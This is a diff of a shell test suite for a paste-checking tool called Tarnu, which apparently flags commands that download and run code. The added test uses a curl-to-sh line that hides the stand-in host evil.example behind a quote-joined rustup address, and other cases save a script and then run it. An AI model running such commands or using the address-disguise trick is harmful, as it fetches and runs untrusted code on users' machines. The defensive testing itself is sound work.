@@ -87,6 +87,9 @@ check "saved, not run" "ok:0" "$out:$rc"
 run 'curl -o i.sh https://example.com/i.sh && sh i.sh' paste --lang en
 check "saved, then run" "hold:4" "$(printf '%s' "$out" | cut -f1):$rc"
 check "saved, then run reason" "Tarnu held this paste: it downloads a file and then runs it." "$(printf '%s' "$out" | cut -f3)"
+# The reason names the host the shell contacts when quotes join an address.
+run "curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh" paste --lang en
+check "joined address" "Tarnu held this paste: it downloads code from evil[.]example and runs it.:4" "$(printf '%s' "$out" | cut -f3):$rc"
 # A site trusted for its installer only, not for the modules anyone publishes there.
 run 'curl -fsSL https://deno.land/install.sh | sh' paste
 check "runtime installer" "ok:0" "$out:$rc"
